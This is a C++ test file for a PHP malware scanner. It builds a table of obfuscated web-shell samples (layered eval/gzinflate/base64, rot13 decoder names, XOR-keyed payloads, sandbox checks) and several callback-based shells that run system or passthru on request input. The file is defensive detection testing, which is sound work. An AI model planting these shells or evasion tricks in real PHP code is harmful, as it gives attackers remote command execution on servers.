// Hostile constructs that once hid malware from the scanner program, as one table.
// Each row is a small sample that hides the marker signature's text behind one
// construct, the scanner options it is scanned with and whether the marker must be
// found: a row that flips names itself. A new bypass, once mended, is one more row.
#include <chrono>
#include <cstddef>
#include <filesystem>
#include <functional>
#include <optional>
#include <string>
#include <string_view>
#include <vector>

#include <fmt/format.h>
#include <gtest/gtest.h>

#include "support/child_process.hpp"
#include "support/deflate.hpp"
#include "support/files.hpp"
#include "support/hyperscan_db_builder.hpp"
#include "support/json.hpp"
#include "support/signature_db_writer.hpp"
#include "support/temp_dir.hpp"
#include "utils/base64.hpp"

namespace bypass_table {

namespace fs = std::filesystem;

// The text of the marker signature, which only the hidden code holds.
constexpr std::string_view MARKER = "BYPASS-TABLE-HIDDEN-CODE";
// Named as the inline verification reads a Hyperscan id back.
constexpr unsigned MARKER_ID = 4242;
constexpr std::string_view MARKER_NAME = "SMW-BYP-4242-marker";
// The code the samples hide.
const std::string HIDDEN = fmt::format("eval($_POST[\"cmd\"]); echo \"{}\";", MARKER);
// As short as the innermost layer of a webshell: an outer layer is then far longer.
const std::string HIDDEN_SHORT = fmt::format("echo \"{}\";", MARKER);

const std::vector<std::string> DEOBFUSCATE = {"--deobfuscate"};
const std::vector<std::string> PLAIN = {};

// One hostile sample: `bytes` makes the file's content.
struct Row {
    std::string name;
    std::string file;
    std::function<std::string()> bytes;
    std::vector<std::string> options;
    bool found = false;
};

// Base64 of raw DEFLATE: what gzinflate(base64_decode(...)) undoes.
std::string packed(std::string_view code) { return utils::base64::encode(support::deflate_bytes(code)); }

// `code` inside `layers` evals of its packed self, each layer naming its decoders in pieces.
std::string peeling_layers(std::string code, int layers) {
    for (int i = 0; i < layers; ++i) {
        code = "$f = 'base'.'64_decode'; $g = 'gzin'.'flate'; eval($g($f('" + packed(code) + "')));";
    }
    return "<?php\n" + code + "\n";
}

// A large, ordinary-looking file around `code`: comment lines past `size` bytes first.
std::string large_file(std::string_view code, std::size_t size) {
    std::string out = "<?php\n";
    for (int line = 1; out.size() < size; ++line) {
        out += fmt::format("// line {} of the settings: nothing here but words to read\n", line);
    }
    return out + std::string(code) + "\n";
}

// The packed hidden code behind decoders whose names only a run of the file spells.
std::string unpacked_at_run_time() {
    return "$k = str_rot13('onfr64_qrpbqr'); $z = str_rot13('tmvasyngr'); eval($z($k('" + packed(HIDDEN) + "')));";
}

std::function<std::string()> text(std::string bytes) {
    return [bytes = std::move(bytes)] { return bytes; };
}

// A file whose hidden code is XORed with `key`, which only `compute` (PHP that leaves
// it in $k) gives: a sandbox that computes another key decodes garbage.
std::string keyed(std::string_view compute, std::string_view key) {
    std::string sealed = HIDDEN;
    for (std::size_t i = 0; i < sealed.size(); ++i) sealed[i] = static_cast<char>(sealed[i] ^ key[i % key.size()]);
    return fmt::format("<?php\n{}\n$b = base64_decode('{}'); $o = '';\n"
                       "for ($i = 0; $i < strlen($b); $i++) {{ $o .= $b[$i] ^ $k[$i % strlen($k)]; }}\neval($o);\n",
                       compute, utils::base64::encode(sealed));
}

// Rows are scanned one by one, each alone in its own scan root; a row is one literal.
const std::vector<Row>& rows() {
    static const std::vector<Row> all = {
        // Layers of eval, each decoding the next: the innermost must reach a scanned view.
        {"six layers peel to the innermost code", "layers6.php", [] { return peeling_layers(HIDDEN, 6); },
         DEOBFUSCATE, true},
        {"nineteen layers peel to the innermost code", "layers19.php", [] { return peeling_layers(HIDDEN, 19); },
         DEOBFUSCATE, true},
        {"six layers peel to a short innermost code", "short6.php", [] { return peeling_layers(HIDDEN_SHORT, 6); },
         DEOBFUSCATE, true},
        {"layers stay closed without the sandbox", "layers6.php", [] { return peeling_layers(HIDDEN, 6); }, PLAIN,
         false},

        // Code sinks handed to callbacks by name are dynamic code.
        {"call_user_func with assert", "callback1.php",
         text("<?php\ncall_user_func('assert', base64_decode('" + utils::base64::encode(HIDDEN) + "'));\n"),
         DEOBFUSCATE, true},
        {"call_user_func_array with assert", "callback2.php",
         text("<?php\ncall_user_func_array('assert', array(base64_decode('" + utils::base64::encode(HIDDEN) +
              "')));\n"),
         DEOBFUSCATE, true},
        {"array_map with assert", "callback3.php",
         text("<?php\narray_map(\"ASSERT\", array(base64_decode('" + utils::base64::encode(HIDDEN) + "')));\n"),
         DEOBFUSCATE, true},
        {"a callback stays unrun without the sandbox", "callback1.php",
         text("<?php\ncall_user_func('assert', base64_decode('" + utils::base64::encode(HIDDEN) + "'));\n"),
         PLAIN, false},

        // Decoder names concatenated of pieces, in a file too large for the cheap signs.
        {"decoder names in pieces in a large file", "pieces.php",
         [] {
             return large_file("$a='ba'.'se'.'64_d'.'ecode'; $b='gz'.'inf'.'late'; eval('?>'.$b($a('" +
                                   packed("<?php " + HIDDEN + " ?>") + "')));",
                               136 * 1024);
         },
         DEOBFUSCATE, true},
        {"decoder names whole in a large file", "whole.php",
         [] {
             return large_file("$a='base64_decode'; $b='gzinflate'; eval('?>'.$b($a('" +
                                   packed("<?php " + HIDDEN + " ?>") + "')));",
                               136 * 1024);
         },
         DEOBFUSCATE, true},

        // The script finds its own file and directory in the sandbox.
        {"unpacks only when its own file exists", "exists.php",
         text("<?php\nif (!file_exists(__FILE__)) { echo 'nothing'; } else { " + unpacked_at_run_time() + " }\n"),
         DEOBFUSCATE, true},
        {"unpacks only when its own file is a readable file", "readable.php",
         text("<?php\nif (is_file(__FILE__) && is_readable(__FILE__)) { " + unpacked_at_run_time() + " }\n"),
         DEOBFUSCATE, true},
        {"unpacks only when its directory exists", "dir.php",
         text("<?php\nif (is_dir(__DIR__) && file_exists(dirname(__FILE__))) { " + unpacked_at_run_time() + " }\n"),
         DEOBFUSCATE, true},

        // What a web server sends as it is: a die guard hides only PHP files.
        {"a script behind a die guard is scanned", "guarded.js",
         text("<?php die(); ?>\n" + HIDDEN + "\n"), PLAIN, true},
        {"a PHP file behind a die guard is not", "guarded.php", text("<?php die(); ?>\n" + HIDDEN + "\n"), PLAIN,
         false},
        // A file over --size is not read; the reports name it as skipped instead.
        {"a file over the size limit is not scanned", "padded.php",
         [] { return large_file(HIDDEN, 2 * 1024 * 1024); }, PLAIN, false},

        // Payloads whose key only PHP's own semantics give: a sandbox that computes
        // something else decodes garbage.
        {"usort orders the key's pieces", "usort.php",
         text(keyed("$p = [[2, 'y7'], [1, 'x'], [3, 'z']]; usort($p, function ($a, $b) { return $a[0] - $b[0]; });"
                    " $k = ''; foreach ($p as $e) { $k .= $e[1]; }",
                    "xy7z")),
         DEOBFUSCATE, true},
        {"sort orders numbers as numbers", "sort.php",
         text(keyed("$n = [10, 9, 100]; sort($n); $k = implode('-', $n);", "9-10-100")), DEOBFUSCATE, true},
        {"str_replace over an array subject", "replace.php",
         text(keyed("$k = implode('', str_replace('#', '', ['k#e', 'y#1']));", "key1")), DEOBFUSCATE, true},
        {"string increment", "increment.php", text(keyed("$k = 'Az'; $k++;", "Ba")), DEOBFUSCATE, true},
        {"new with the class in a variable", "new.php",
         text(keyed("class Kx { function k() { return 'kv'; } } $c = 'k' . 'X'; $o = new $c; $k = $o->k();", "kv")),
         DEOBFUSCATE, true},
        {"a property named by a variable", "property.php",
         text(keyed("class Cf { public $key = ''; } $o = new Cf; $n = 'k' . 'ey'; $o->$n = 'q7'; $k = $o->key;", "q7")),
         DEOBFUSCATE, true},
        {"a static property written and read back", "static.php",
         text(keyed("class St { public static $k = ''; static function add($c) { self::$k .= $c; } }"
                    " St::add('p'); St::add('9'); $k = St::$k;",
                    "p9")),
         DEOBFUSCATE, true},
        {"a class constant of the parent class", "constant.php",
         text(keyed("class B0 { const K = 'z3'; } class R0 extends B0 { function k() { return self::K; } }"
                    " $r = new R0; $k = $r->k();",
                    "z3")),
         DEOBFUSCATE, true},
        {"a closure's use by reference", "closure.php",
         text(keyed("$k = ''; array_map(function ($c) use (&$k) { $k .= $c; }, ['m', '4']);", "m4")), DEOBFUSCATE,
         true},
        {"var_export of false", "export.php", text(keyed("$k = var_export(false, true);", "false")), DEOBFUSCATE,
         true},
        {"date with its format", "date.php", text(keyed("$k = date('Ymd', 0);", "19700101")), DEOBFUSCATE, true},
        {"the fake host's PHP_VERSION", "version.php", text(keyed("$k = PHP_VERSION;", "7.4.0")), DEOBFUSCATE, true},
    };
    return all;
}

struct Scan {
    std::optional<int> status;
    std::string out;
    std::string err;
};

class BypassTable : public ::testing::Test {
protected:
    void SetUp() override {
        if (!support::malvex_binary()) GTEST_SKIP() << "no malvex binary (MALVEX_TEST_BIN_DIR)";
        support::DatabaseSpec spec;
        support::HsFolderSpec folder;
        support::add_linked_signature(spec, folder,
                                      {.id = MARKER_ID, .entry = std::string(MARKER), .name = std::string(MARKER_NAME)});
        support::write_database_file(dir_.path() / "sigs.db", spec);
        support::write_hs_folder(dir_.path() / "hs", folder);
        fs::create_directories(dir_.path() / "no-hs");
    }

    // The row's file alone in a scan root of its own, with the marker in the Hyperscan
    // folder too (inline verification and pre-check) or in the signature database only.
    Scan scan(std::size_t index, const Row& row, bool hyperscan) const {
        const fs::path root = dir_.path() / fmt::format("row{}-{}", index, hyperscan ? "hs" : "pcre");
        fs::create_directories(root);
        support::write_file(root / row.file, row.bytes());
        std::vector<std::string> args = {"--avdb", (dir_.path() / "sigs.db").string(),
                                         "--hs",   (dir_.path() / (hyperscan ? "hs" : "no-hs")).string(),
                                         "--path", root.string(),
                                         "--json-stdout"};
        args.insert(args.end(), row.options.begin(), row.options.end());
        args.insert(args.begin(), support::malvex_binary()->string());
        const fs::path out_dir = root.string() + "-out";
        fs::create_directories(out_dir);
        auto child = support::ChildProcess::start(args, support::scanner_environment(dir_.path()), out_dir);
        const auto end = child.wait(std::chrono::minutes(2));
        Scan s;
        if (end) s.status = end->exit_status;
        s.out = child.out();
        s.err = child.err();
        return s;
    }

    support::TempDir dir_;
};

// Whether some list of the report names the file with the marker signature.
bool marker_found(const support::Json& report, const std::string& file) {
    for (const auto& key : report.keys()) {
        if (key == "summary") continue;
        for (const auto& entry : report[key].elements()) {
            if (fs::path(entry["fn"].str()).filename() == file && entry["sn"].str() == MARKER_NAME) return true;
        }
    }
    return false;
}

// Every row with both engine set-ups: a bypass mended on one path only flips a row.
TEST_F(BypassTable, EveryRowIsFoundOrMissedAsItSays) {
    const auto& table = rows();
    for (std::size_t i = 0; i < table.size(); ++i) {
        const Row& row = table[i];
        for (const bool hyperscan : {false, true}) {
            const std::string engines = hyperscan ? "Hyperscan and PCRE2" : "PCRE2 only";
            SCOPED_TRACE(fmt::format("row {}: {} ({})", i, row.name, engines));
            const Scan s = scan(i, row, hyperscan);
            const auto report = support::Json::parse(s.out);
            ASSERT_TRUE(report.valid()) << "row \"" << row.name << "\": no report\n" << s.out << s.err;
            // The set-up itself: the marker reaches the inline verification when asked to.
            ASSERT_EQ(s.err.find("Inline verify lookup: 1 unmerged signatures") != std::string::npos, hyperscan)
                << s.err;
            const bool found = marker_found(report, row.file);
            std::string options;
            for (const auto& option : row.options) options += " " + option;
            EXPECT_EQ(found, row.found) << "row \"" << row.name << "\" (" << row.file << ", options:"
                                        << (options.empty() ? " none" : options) << ", " << engines
                                        << ") flipped: the marker was " << (found ? "found" : "not found") << "\n"
                                        << s.out;
            // A found marker is PHP malware: the scanner says so in its exit status.
            EXPECT_EQ(s.status, found ? 2 : 0) << row.name << "\n" << s.err;
        }
    }
}

// Web shells that call a command through a name they build at run time, or hand it to
// a callback by name, and droppers that eval such code: the sandbox must run them and
// spell the call directly, so that the built-in signature set's own patterns (no
// --avdb, no marker) find them.
struct BuiltinRow {
    std::string name;
    std::string code;  // after "<?php "
};

std::string hex_of(std::string_view bytes) {
    std::string out;
    for (const char c : bytes) out += fmt::format("{:02x}", static_cast<unsigned char>(c));
    return out;
}

const std::vector<BuiltinRow>& builtin_rows() {
    static const std::vector<BuiltinRow> all = {
        {"a name of pieces in a variable", "$f='sys'.'tem'; $f($_GET['c']);"},
        {"call_user_func", "call_user_func('system', $_GET['c']);"},
        {"call_user_func_array", "call_user_func_array('passthru', array($_POST['c']));"},
        {"array_map", "array_map('system', array($_GET['c']));"},
        {"a decoded name", "$s = base64_decode('c3lzdGVt'); $s($_GET['c']);"},
        {"a rotated name", "$e = str_rot13('flfgrz'); $e($_REQUEST['c']);"},
        {"a name of pieces called at once", "('sys'.'tem')($_GET['c']);"},
        {"register_shutdown_function", "register_shutdown_function('system', $_GET['c']);"},
        {"filter_var's callback", "filter_var($_GET['c'], FILTER_CALLBACK, ['options' => 'system']);"},
        {"eval of hex2bin", "eval(hex2bin('" + hex_of("$f='sys'.'tem'; $f($_GET['c']);") + "'));"},
        {"eval through a decoder name of pieces",
         "$b='bas'.'e64_de'.'code'; eval($b('" + utils::base64::encode("call_user_func('system', $_GET['c']);") +
             "'));"},
        // uuencoded: array_map('passthru', array($_POST['c']));
        {"eval of convert_uudecode", "eval(convert_uudecode('J87)R87E?;6%P*\"=P87-S=&AR=2<L(&%R<F%Y*\"1?4$]35%LG8R==*2D[\n`\n'));"},
        {"eval of pack", "eval(pack('H*', '" + hex_of("$x = 'shell'.'_exec'; echo $x($_GET['c']);") + "'));"},
    };
    return all;
}

// Whether some malware list of the report names the file.
bool file_found(const support::Json& report, const std::string& file) {
    for (const auto& key : report.keys()) {
        if (key == "summary") continue;
        for (const auto& entry : report[key].elements()) {
            if (fs::path(entry["fn"].str()).filename() == file) return true;
        }
    }
    return false;
}

// One scan of every row's file: each is found on its own merits.
TEST(BypassTableBuiltinSet, CallsThroughBuiltNamesAreFoundWithTheSandbox) {
    if (!support::malvex_binary()) GTEST_SKIP() << "no malvex binary (MALVEX_TEST_BIN_DIR)";
    support::TempDir dir;
    const fs::path root = dir.path() / "root";
    fs::create_directories(root);
    const auto& table = builtin_rows();
    for (std::size_t i = 0; i < table.size(); ++i) {
        support::write_file(root / fmt::format("shell{}.php", i), "<?php " + table[i].code + "\n");
    }
    const fs::path out_dir = dir.path() / "out";
    fs::create_directories(out_dir);
    auto child = support::ChildProcess::start(
        {support::malvex_binary()->string(), "--path", root.string(), "--json-stdout", "--deobfuscate"},
        support::scanner_environment(dir.path()), out_dir);
    const auto end = child.wait(std::chrono::minutes(2));
    const auto report = support::Json::parse(child.out());
    ASSERT_TRUE(report.valid()) << "no report\n" << child.out() << child.err();
    for (std::size_t i = 0; i < table.size(); ++i) {
        EXPECT_TRUE(file_found(report, fmt::format("shell{}.php", i)))
            << "row " << i << " \"" << table[i].name << "\" was missed: " << table[i].code;
    }
    ASSERT_TRUE(end.has_value());
    EXPECT_EQ(end->exit_status, 2) << child.err();
}

}  // namespace bypass_table
